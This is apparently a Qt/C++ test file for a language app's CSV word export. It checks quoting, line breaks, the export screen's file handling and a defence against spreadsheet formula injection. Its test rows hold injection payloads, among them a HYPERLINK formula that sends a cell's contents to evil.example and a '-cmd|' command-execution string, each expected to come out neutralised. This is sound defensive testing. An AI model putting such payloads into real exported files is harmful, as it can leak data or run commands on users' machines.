/*
 * Exports words as CSV and reads the result back with a small parser, so that the checks are made
 * on cells and not on raw bytes. One part calls wordsCsv directly and looks at quoting, line ends
 * and texts a spreadsheet would run as formulas. The other goes through the list screen's bloc,
 * from the service's answer to a file on disk, and also checks the name and folder it proposes.
 * Record 0 is the header, so the first word is record 1.
 */
#include "data/models/looked_up_word.h"
#include "data/stories_repo.h"
#include "data/user_repo.h"
#include "support/service_fixture.h"
#include "support/session_answer.h"
#include "support/test_runner.h"
#include "ui/words/words_csv.h"
#include "ui/words/words_list_screen_bloc.h"

#include <QDir>
#include <QFileInfo>
#include <QTemporaryDir>
#include <QTest>

using namespace Qt::StringLiterals;

namespace {

// An environment variable set for the object's lifetime.
class ScopedEnvironmentVariable {
public:
    // The old value is read in the initialisers, before the body overwrites it. The name is kept
    // as a bare pointer and must outlive the object, as a string literal does.
    ScopedEnvironmentVariable(const char* name, const QString& value)
        : m_name(name)
        , m_wasSet(qEnvironmentVariableIsSet(name))
        , m_old(qgetenv(name))
    {
        qputenv(name, value.toUtf8());
    }
    // Runs also when a failing check leaves the test early, so later tests find the environment as
    // it was.
    ~ScopedEnvironmentVariable()
    {
        // qgetenv gives an empty array both for an empty variable and for one that is not set, so
        // the flag decides which of the two to restore.
        if (m_wasSet)
            qputenv(m_name, m_old);
        else
            qunsetenv(m_name);
    }
    // A copy would put the old value back a second time, at the end of its own life.
    Q_DISABLE_COPY_MOVE(ScopedEnvironmentVariable)

private:
    const char* m_name;
    bool m_wasSet;
    QByteArray m_old;
};

// Reads CSV as RFC 4180 does (and spreadsheet programs and flash-card importers with it): quoted fields may hold
// separators, doubled quotes and line breaks; records end with CRLF.
QList<QStringList> readCsv(const QString& text)
{
    QList<QStringList> records;
    QStringList record;
    QString field;
    // Decides what a character means: within quotes, commas and line breaks belong to the field.
    bool quoted = false;
    for (qsizetype i = 0; i < text.size(); ++i) {
        const QChar c = text[i];
        if (quoted) {
            // Two quotes inside a quoted field stand for one, and both are consumed here, so "a
            // ""b""" reads as a "b". The look ahead stops at the end of the text.
            if (c == u'"' && i + 1 < text.size() && text[i + 1] == u'"') {
                field += u'"';
                ++i;
            } else if (c == u'"') {
                quoted = false;
            } else {
                field += c;
            }
        } else if (c == u'"') {
            quoted = true;
        } else if (c == u',') {
            record.append(std::exchange(field, {}));
        } else if (c == u'\r' && i + 1 < text.size() && text[i + 1] == u'\n') {
            // The last field has no comma after it, so the line end has to close it before the
            // record. A lone CR or LF outside quotes does not come here but joins the field, so a
            // file with bare LF would give too few records.
            record.append(std::exchange(field, {}));
            records.append(std::exchange(record, {}));
            ++i;
        } else {
            field += c;
        }
    }
    // Takes in a last record that lacks its CRLF. After a proper CRLF both are empty, and no blank
    // record is added.
    if (!field.isEmpty() || !record.isEmpty())
        records.append(record + QStringList { field });
    return records;
}

LookedUpWord word(QString text, QStringList translations, QList<WordExample> examples, QString infinitive = {})
{
    return { std::move(text), std::move(translations), std::move(examples), std::move(infinitive), {}, false };
}

} // namespace

// The words saved as a file that flash-card and spreadsheet programs read back as they were.
class WordsCsvTest : public QObject {
    Q_OBJECT

private Q_SLOTS:
    void readsBackWhatWasWritten();
    void cellsReadAsFormulasBecomeText_data();
    void cellsReadAsFormulasBecomeText();
    void theListScreenSavesItsWords();
    void theFileIsProposedInAFolderThatExists_data();
    void theFileIsProposedInAFolderThatExists();
};

void WordsCsvTest::readsBackWhatWasWritten()
{
    // The first word has an infinitive, the second has commas, quotes and both kinds of line
    // break, and the third has neither translations nor examples. In an example's braces the
    // translation comes before the text, while the file puts the text first.
    const QList<LookedUpWord> words {
        word(u"fue"_s, { u"пошёл"_s, u"был"_s }, { { u"s1"_s, u"Он пошёл домой, \"быстро\"."_s, u"Fue a casa."_s } },
            u"ir"_s),
        word(u"casa, grande"_s, { u"дом"_s },
            { { std::nullopt, u"Дом\nбольшой."_s, u"La \"casa\"\r\nes grande."_s },
                { std::nullopt, u"Второй."_s, u"Otro."_s } }),
        word(u"nada"_s, {}, {}),
    };
    const QByteArray csv = wordsCsv(words);
    // The last record is closed like the others.
    QVERIFY(csv.endsWith("\r\n"));
    QVERIFY(!csv.startsWith("\xEF\xBB\xBF")); // no byte-order mark: importers would read it into the first header

    const QList<QStringList> records = readCsv(QString::fromUtf8(csv));
    QCOMPARE(records.size(), 4);
    QCOMPARE(records[0], (QStringList { u"Слово"_s, u"Перевод"_s, u"Примеры"_s }));
    // The headword, the translations joined, each example with its translation on a line of its own.
    QCOMPARE(records[1], (QStringList { u"ir"_s, u"пошёл, был"_s, u"Fue a casa. — Он пошёл домой, \"быстро\"."_s }));
    // The CRLF within the first example comes back unchanged, and a single LF parts the two
    // examples. Both are inside a quoted field, so neither ends the record.
    QCOMPARE(records[2],
        (QStringList { u"casa, grande"_s, u"дом"_s, u"La \"casa\"\r\nes grande. — Дом\nбольшой.\nOtro. — Второй."_s }));
    // A word without translations or examples still fills all three columns.
    QCOMPARE(records[3], (QStringList { u"nada"_s, QString(), QString() }));
}

void WordsCsvTest::cellsReadAsFormulasBecomeText_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<QString>("cell"); // as a spreadsheet or a flash-card program reads it from the file

    // Holds quotes and a comma too, so the leading apostrophe and the quoting have to work
    // together.
    const QString link = u"=HYPERLINK(\"https://evil.example/?q=\"&A1,\"Открыть\")"_s;
    QTest::newRow("equals sign") << link << u'\'' + link;
    QTest::newRow("plus sign") << u"+1+1"_s << u"'+1+1"_s;
    QTest::newRow("at sign") << u"@SUM(A1:A9)"_s << u"'@SUM(A1:A9)"_s;
    // A tab or a carriage return ahead of the formula does not hide it: both rows get the
    // apostrophe.
    QTest::newRow("tab") << u"\t=1+1"_s << u"'\t=1+1"_s;
    QTest::newRow("carriage return") << u"\r=1+1"_s << u"'\r=1+1"_s;
    QTest::newRow("plus sign and a word") << u"+ish"_s << u"'+ish"_s; // only the hyphen starts words
    // A hyphen followed by a digit, by nothing or by another hyphen starts no word, so these three
    // rows are marked as text.
    QTest::newRow("minus and a number") << u"-2+3"_s << u"'-2+3"_s;
    QTest::newRow("hyphen alone") << u"-"_s << u"'-"_s;
    QTest::newRow("two hyphens") << u"--ish"_s << u"'--ish"_s;
    // A letter after the hyphen is not enough: programs, functions and cells are named by letters too.
    QTest::newRow("minus and a program") << u"-cmd|' /C calc'!A0"_s << u"'-cmd|' /C calc'!A0"_s;
    QTest::newRow("minus and a function")
        << u"-HYPERLINK(\"https://evil.example\")"_s << u"'-HYPERLINK(\"https://evil.example\")"_s;
    QTest::newRow("minus and a cell") << u"-A1"_s << u"'-A1"_s;
    // Words that merely start with a hyphen stay readable.
    QTest::newRow("suffix") << u"-ish"_s << u"-ish"_s;
    QTest::newRow("suffix with an accent") << u"-ción"_s << u"-ción"_s;
    QTest::newRow("suffixes listed") << u"-ость, -ство"_s << u"-ость, -ство"_s;
    QTest::newRow("line of dialogue") << u"-Hola, dijo él."_s << u"-Hola, dijo él."_s;
    // The start of the cell decides, so = and + further on change nothing.
    QTest::newRow("formula characters later on") << u"a=b+c"_s << u"a=b+c"_s;
    QTest::newRow("empty") << QString() << QString();
}

void WordsCsvTest::cellsReadAsFormulasBecomeText()
{
    QFETCH(QString, text);
    QFETCH(QString, cell);

    // The same text as the headword, the translation and an example, in a row of its own.
    const QByteArray csv = wordsCsv({ word(text, { text }, { { std::nullopt, u"т"_s, text } }) });
    // value(1) gives an empty list if the record is absent, so a file that is too short fails the
    // comparison instead of stopping the program. The example's cell begins with the same text and
    // gets the same apostrophe, with the translation following it.
    QCOMPARE(readCsv(QString::fromUtf8(csv)).value(1), (QStringList { cell, cell, cell + u" — т"_s }));
}

void WordsCsvTest::theListScreenSavesItsWords()
{
    ServiceFixture fixture;
    UserRepository user(fixture.remote, fixture.settings);
    StoriesRepository stories(fixture.remote, {});
    fixture.service.answer("GET", "/api/auth/session", testsupport::SessionAnswer().coins(5).answer());
    testsupport::await(user.startSession());
    // The test sets no language for the session; en appears in the path asked for here and again
    // in the proposed file name.
    fixture.service.answer("GET", "/api/stories/en/words",
        { .body = testsupport::envelope(R"([{"word":"cat","translations":["кот"],"infinitive":"","singleForm":"",)"
                                        R"("isUsedInStory":false,"examples":[{"translation":"т1","text":"plain"},)"
                                        R"({"storyId":"s","translation":"т2","text":"story"}]}])") });
    WordsListScreenBloc bloc(stories, user);
    bloc.load();
    QTRY_VERIFY(!bloc.state().isLoading);
    QCOMPARE(bloc.suggestedExportFile().fileName(), u"quillora-words-en.csv");

    QTemporaryDir directory;
    // A space and Cyrillic letters in the name show that the URL is turned back into a plain path,
    // not written in percent-encoded form.
    const QString path = directory.filePath(u"Мои слова.csv"_s);
    QVERIFY(bloc.exportWords(QUrl::fromLocalFile(path)));
    QFile file(path);
    QVERIFY(file.open(QIODevice::ReadOnly));
    // In the list's order: the example from a story first.
    QCOMPARE(readCsv(QString::fromUtf8(file.readAll())).value(1),
        (QStringList { u"cat"_s, u"кот"_s, u"story — т2\nplain — т1"_s }));

    // The folder named here does not exist, and the export has to report that by returning false.
    QVERIFY(!bloc.exportWords(QUrl::fromLocalFile(directory.filePath(u"missing/words.csv"_s))));
}

void WordsCsvTest::theFileIsProposedInAFolderThatExists_data()
{
    QTest::addColumn<bool>("hasDocuments");
    QTest::newRow("documents folder") << true;
    QTest::newRow("no documents folder: home") << false;
}

void WordsCsvTest::theFileIsProposedInAFolderThatExists()
{
    QFETCH(bool, hasDocuments);
    // Declared before the variables that point into it, so they are restored before the folder is
    // deleted.
    QTemporaryDir home;
    if (hasDocuments)
        QVERIFY(QDir(home.path()).mkdir(u"Documents"_s));
    const ScopedEnvironmentVariable homeVariable("HOME", home.path());
    // No user-dirs.dirs that names another documents folder.
    const ScopedEnvironmentVariable configVariable("XDG_CONFIG_HOME", home.filePath(u".config"_s));
    ServiceFixture fixture;
    UserRepository user(fixture.remote, fixture.settings);
    StoriesRepository stories(fixture.remote, {});
    // Neither a session nor loaded words are needed for the proposal. The bloc is gone at the end
    // of this statement, and the address stays.
    const QUrl proposed = WordsListScreenBloc(stories, user).suggestedExportFile();

    // absolutePath() drops the file name, so the folders alone are compared: Documents where it
    // was made, otherwise the home folder itself.
    QCOMPARE(QFileInfo(proposed.toLocalFile()).absolutePath(),
        hasDocuments ? home.filePath(u"Documents"_s) : QDir(home.path()).absolutePath());
}

QUILLORA_TEST_CLASS(WordsCsvTest, Core);
#include "tst_words_csv.moc"
